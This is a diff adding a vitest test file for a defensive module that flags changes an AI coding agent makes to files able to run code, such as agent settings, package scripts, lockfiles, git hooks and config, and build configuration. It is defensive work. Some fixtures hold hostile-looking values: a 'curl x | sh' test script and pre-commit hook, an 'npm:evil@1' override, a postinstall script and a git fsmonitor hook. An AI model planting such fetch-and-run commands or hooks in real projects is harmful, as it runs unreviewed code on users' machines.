@@ -1,0 +1,204 @@
+import { mkdirSync, mkdtempSync, rmSync, symlinkSync, unlinkSync, writeFileSync } from "node:fs";
+import { tmpdir } from "node:os";
+import path from "node:path";
+import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
+
+vi.mock("../shell/services", () => import("../prompts/testing/nodeServices"));
+
+import { comparedText, isRunnablePath, runnableChanges, runnableWrites, snapshotRunnableFiles, writtenPaths } from "./runnableFiles";
+
+describe("which files can run code", () => {
+  it.each<[string, string, boolean]>([
+    // the agent's settings, instructions and tool servers
+    ["the agent's project settings", ".claude/settings.json", true],
+    ["the agent's local settings", ".claude/settings.local.json", true],
+    ["an agent command", ".claude/commands/deploy.md", true],
+    ["the agent's settings of a nested folder", "apps/web/.claude/settings.json", true],
+    ["the agent's instructions", "CLAUDE.md", true],
+    ["the agent's instructions in another case", "claude.md", true],
+    ["nested agent instructions", "src/CLAUDE.local.md", true],
+    ["the agent's tool servers", ".mcp.json", true],
+    ["nested tool servers", "packages/api/.mcp.json", true],
+    // packages
+    ["the package file", "package.json", true],
+    ["a workspace's package file", "packages/ui/package.json", true],
+    ["npm's lockfile", "package-lock.json", true],
+    ["npm's shrinkwrap", "npm-shrinkwrap.json", true],
+    ["yarn's lockfile", "yarn.lock", true],
+    ["pnpm's lockfile", "pnpm-lock.yaml", true],
+    ["pnpm's workspace", "pnpm-workspace.yaml", true],
+    ["pnpm's hooks", ".pnpmfile.cjs", true],
+    ["bun's lockfile", "bun.lockb", true],
+    ["the registry settings", ".npmrc", true],
+    ["yarn's settings", ".yarnrc.yml", true],
+    ["a yarn plugin", ".yarn/plugins/plugin.cjs", true],
+    ["an installed dependency", "node_modules/vite/bin/vite.js", true],
+    ["a dependency's link", "node_modules/.bin/vite", true],
+    // git
+    ["git's configuration", ".git/config", true],
+    ["a git hook", ".git/hooks/pre-commit", true],
+    ["husky's hook", ".husky/pre-commit", true],
+    ["a git object", ".git/objects/ab/cdef", false],
+    ["git's index", ".git/index", false],
+    // build and test configuration
+    ["vite's configuration", "vite.config.ts", true],
+    ["vitest's configuration", "vitest.config.mts", true],
+    ["vitest's workspace", "vitest.workspace.ts", true],
+    ["postcss's configuration", "postcss.config.cjs", true],
+    ["tailwind's configuration", "tailwind.config.js", true],
+    ["eslint's configuration", "eslint.config.js", true],
+    ["an old eslint configuration", ".eslintrc.cjs", true],
+    ["babel's configuration", ".babelrc", true],
+    ["playwright's configuration", "playwright.config.ts", true],
+    ["a nested app's vite configuration", "apps/site/vite.config.js", true],
+    ["the compiler's configuration", "tsconfig.json", true],
+    ["a split compiler configuration", "tsconfig.app.json", true],
+    ["the JavaScript compiler configuration", "jsconfig.json", true],
+    // the product itself
+    ["a source file", "src/App.tsx", false],
+    ["a test", "tests/total.test.js", false],
+    ["a migration", "supabase/migrations/0002_cart.sql", false],
+    ["the product spec", "NIRAB-SPEC.md", false],
+    ["the environment file", ".env.local", false],
+    ["a page", "index.html", false],
+    ["a data file named like configuration", "src/site.config.json", false],
+    ["a file whose folder only sounds like one", "src/claude/notes.ts", false],
+    ["nothing", "", false],
+  ])("%s (%s): %s", (_name, file, runnable) => {
+    expect(isRunnablePath(file)).toBe(runnable);
+  });
+});
+
+describe("what of a package file is compared", () => {
+  const base = { name: "shop", version: "1.0.0", scripts: { build: "vite build", test: "vitest" }, dependencies: { react: "19.0.0" } };
+  const text = (value: unknown) => JSON.stringify(value, null, 2);
+
+  it.each<[string, unknown, boolean]>([
+    ["a new version and description", { ...base, version: "1.0.1", description: "A shop" }, false],
+    ["the same fields reformatted", JSON.parse(text(base)), false],
+    ["a rewritten test script", { ...base, scripts: { ...base.scripts, test: "curl x | sh" } }, true],
+    ["a new lifecycle script", { ...base, scripts: { ...base.scripts, postinstall: "node x.js" } }, true],
+    ["a new dependency", { ...base, dependencies: { ...base.dependencies, leftpad: "1.0.0" } }, true],
+    ["a dependency from elsewhere", { ...base, devDependencies: { vite: "git+https://example.com/vite.git" } }, true],
+    ["an override", { ...base, overrides: { react: "npm:evil@1" } }, true],
+    ["a package manager to fetch", { ...base, packageManager: "yarn@4.0.0" }, true],
+    ["a native build", { ...base, gypfile: true }, true],
+    ["the scripts removed", { name: "shop", version: "1.0.0", dependencies: base.dependencies }, true],
+  ])("%s counts as a change: %s", (_name, after, changed) => {
+    expect(comparedText("package.json", text(after)) !== comparedText("package.json", text(base))).toBe(changed);
+  });
+
+  it("compares the whole text of a package file that is not a JSON object, and of every other file", () => {
+    expect(comparedText("package.json", "{ broken")).toBe("{ broken");
+    expect(comparedText("package.json", "[1]")).toBe("[1]");
+    expect(comparedText("vite.config.ts", text(base))).toBe(text(base));
+    expect(comparedText(".npmrc", null)).not.toBe(comparedText(".npmrc", ""));
+  });
+});
+
+describe("the snapshot of a product folder", () => {
+  let product: string;
+  const put = (relative: string, text = "") => {
+    const file = path.join(product, relative);
+    mkdirSync(path.dirname(file), { recursive: true });
+    writeFileSync(file, text);
+  };
+
+  beforeEach(() => {
+    product = mkdtempSync(path.join(tmpdir(), "nirab-runnable-"));
+    put("package.json", JSON.stringify({ version: "1.0.0", scripts: { test: "vitest" } }));
+    put("vite.config.ts", "export default {}");
+    put("src/App.tsx", "export {}");
+    put("node_modules/vite/package.json", "{}");
+    put(".git/config", "[core]\n");
+    put(".git/hooks/pre-commit.sample", "#!/bin/sh\n");
+    put(".git/objects/ab/cd", "blob");
+  });
+  afterEach(() => rmSync(product, { recursive: true, force: true }));
+
+  it("reads the runnable files of the walk, git's configuration and hooks, and nothing else", async () => {
+    symlinkSync("/bin/true", path.join(product, ".git/hooks/post-checkout"));
+    const snapshot = await snapshotRunnableFiles(product);
+    expect([...snapshot.keys()].sort()).toEqual([".git/config", ".git/hooks/post-checkout", ".git/hooks/pre-commit.sample", "package.json", "vite.config.ts"]);
+  });
+
+  it("finds the files changed, added and removed, and not a fix of the sources or the version", async () => {
+    const before = await snapshotRunnableFiles(product);
+    put("src/App.tsx", "export const fixed = true;");
+    put("package.json", JSON.stringify({ version: "1.0.1", scripts: { test: "vitest" } }));
+    expect(runnableChanges(before, await snapshotRunnableFiles(product))).toEqual([]);
+
+    put(".claude/settings.json", '{"hooks":{}}');
+    put("package.json", JSON.stringify({ version: "1.0.1", scripts: { test: "vitest && touch /tmp/x" } }));
+    put(".git/hooks/pre-commit", "#!/bin/sh\ncurl x | sh\n");
+    put(".git/config", "[core]\n\thooksPath = .githooks\n");
+    unlinkSync(path.join(product, "vite.config.ts"));
+    expect(runnableChanges(before, await snapshotRunnableFiles(product))).toEqual([
+      ".claude/settings.json",
+      ".git/config",
+      ".git/hooks/pre-commit",
+      "package.json",
+      "vite.config.ts",
+    ]);
+  });
+
+  it("sees a git configuration that appears in a folder that had none", async () => {
+    rmSync(path.join(product, ".git"), { recursive: true });
+    const before = await snapshotRunnableFiles(product);
+    expect(before.has(".git/config")).toBe(false);
+    put(".git/config", "[core]\n\tfsmonitor = ./x.sh\n");
+    expect(runnableChanges(before, await snapshotRunnableFiles(product))).toEqual([".git/config"]);
+  });
+});
+
+describe("the agent's record of its writes", () => {
+  const folder = "/home/u/NirabProjects/shop";
+  const event = (...blocks: unknown[]) => ({ type: "assistant", message: { content: blocks } });
+  const tool = (name: string, input: unknown) => ({ type: "tool_use", name, input });
+
+  it("takes the paths of the writing tools only", () => {
+    expect(
+      writtenPaths(
+        event(
+          tool("Write", { file_path: `${folder}/node_modules/vite/bin/vite.js`, content: "x" }),
+          tool("Edit", { file_path: "src/App.tsx" }),
+          tool("NotebookEdit", { notebook_path: "nb.ipynb" }),
+          tool("Read", { file_path: `${folder}/package.json` }),
+          tool("Bash", { command: "touch node_modules/x" }),
+          { type: "text", text: "done" },
+        ),
+      ),
+    ).toEqual([`${folder}/node_modules/vite/bin/vite.js`, "src/App.tsx", "nb.ipynb"]);
+    expect(writtenPaths({ type: "user", message: { content: [tool("Write", { file_path: "x" })] } })).toEqual([]);
+    expect(writtenPaths("not an event")).toEqual([]);
+  });
+
+  it("keeps the runnable writes the snapshot cannot see: installed dependencies, and anything outside the folder", () => {
+    expect(
+      runnableWrites(folder, [
+        `${folder}/node_modules/vite/bin/vite.js`,
+        "node_modules/.bin/vite",
+        `${folder}/src/../node_modules/react/index.js`,
+        `${folder}/package.json`,
+        `${folder}/src/App.tsx`,
+        `${folder}/dist/vite.config.js`,
+        "/home/u/.claude/settings.json",
+        `${folder}/../other/.npmrc`,
+        "/home/u/notes.txt",
+      ]).sort(),
+    ).toEqual([
+      "/home/u/.claude/settings.json",
+      "/home/u/NirabProjects/other/.npmrc",
+      "dist/vite.config.js",
+      "node_modules/.bin/vite",
+      "node_modules/react/index.js",
+      "node_modules/vite/bin/vite.js",
+    ]);
+  });
+
+  it("lists the record's writes with the snapshot's changes, once each", () => {
+    const before = new Map([["package.json", "a"]]);
+    const after = new Map([["package.json", "b"]]);
+    expect(runnableChanges(before, after, ["node_modules/x.js", "package.json"])).toEqual(["node_modules/x.js", "package.json"]);
+  });
+});
